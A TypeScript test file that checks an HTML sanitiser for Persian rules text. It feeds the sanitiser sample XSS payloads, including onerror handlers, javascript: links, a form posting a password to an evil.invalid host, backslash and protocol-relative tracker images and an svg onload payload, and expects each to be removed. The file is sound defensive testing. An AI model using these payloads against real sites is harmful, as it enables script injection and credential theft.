/*
 * Pins down what the rules sanitiser removes, what it keeps and that it leaves no trace on the
 * shared DOMPurify instance. Outputs are compared as whole strings, so a leftover attribute fails
 * as surely as a lost word.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeRulesHtml } from './sanitize-rules-html';

describe('sanitizeRulesHtml', () => {
  // Each row holds a name, the input and the exact output. A dropped tag may leave its text
  // behind, as the link and the form's button do, while script, style and svg lose their contents
  // too. The backslash row matters because URL parsing reads a backslash as a slash in web
  // addresses, so "/\" leads to another host although it looks like a local path.
  it.each([
    ['a script', '<p>قانون اول</p><script>window.hacked = 1</script>', '<p>قانون اول</p>'],
    ['a handler', '<img src="x.png" onerror="window.hacked = 1">', '<img src="x.png">'],
    ['a link', '<a href="javascript:alert(1)">پیوند</a>', 'پیوند'],
    ['a frame', '<iframe src="https://evil.invalid"></iframe><b>متن</b>', '<b>متن</b>'],
    ['an inline style', '<p style="text-align: left; direction: ltr">دو</p>', '<p>دو</p>'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.invalid/collect" method="post"><input name="password"><button>تایید</button></form>',
      'تایید',
    ],
    ['a form field alone', '<p>رمز<input type="password" name="p"></p>', '<p>رمز</p>'],
    [
      'ids that shadow globals',
      '<p id="serviceLocator" name="x">یک</p><img id="location" src="/a.png">',
      '<p>یک</p><img src="/a.png">',
    ],
    ['classes and data', '<div class="app-lock" data-x="1" aria-hidden="true">سه</div>', '<div>سه</div>'],
    ['an outside picture', '<p>چهار</p><img src="https://tracker.invalid/pixel.png">', '<p>چهار</p>'],
    ['a protocol-relative picture', '<img src="//tracker.invalid/pixel.png">', ''],
    ['a picture behind a backslash', '<img src="/\\tracker.invalid/pixel.png">', ''],
    ['a data picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', ''],
    ['a picture without an address', '<img alt="x">', ''],
    ['an svg', '<svg><a href="https://evil.invalid"><text>پنج</text></a></svg>', ''],
    [
      'a base and a meta refresh',
      '<base href="https://evil.invalid/"><meta http-equiv="refresh" content="0;url=https://evil.invalid">',
      '',
    ],
    ['a style sheet', '<style>body { display: none }</style><p>شش</p>', '<p>شش</p>'],
  ])('drops %s', (_case, html, expected) => {
    expect(sanitizeRulesHtml(html)).toBe(expected);
  });

  it('keeps the ordinary rich text as it is', () => {
    // Written the way a browser serialises it: without the tbody, for instance, the parser would
    // add one and the comparison would fail.
    const html =
      '<h2>مقررات</h2><ul><li><strong>یک</strong></li></ul><p dir="rtl">دو<br>سه</p>' +
      '<table><tbody><tr><td colspan="2">چهار</td></tr></tbody></table><img src="/rules.png" alt="">';
    expect(sanitizeRulesHtml(html)).toBe(html);
  });

  it('leaves the shared sanitiser as it was for any other caller', async () => {
    // This call adds and removes the picture hook; had the hook stayed, the outside picture below
    // would vanish.
    sanitizeRulesHtml('<p>x</p>');
    // A module is evaluated once, so this is the instance the sanitiser uses.
    const DOMPurify = (await import('dompurify')).default;
    expect(DOMPurify.sanitize('<img src="https://cdn.invalid/a.png">')).toBe(
      '<img src="https://cdn.invalid/a.png">',
    );
  });
});
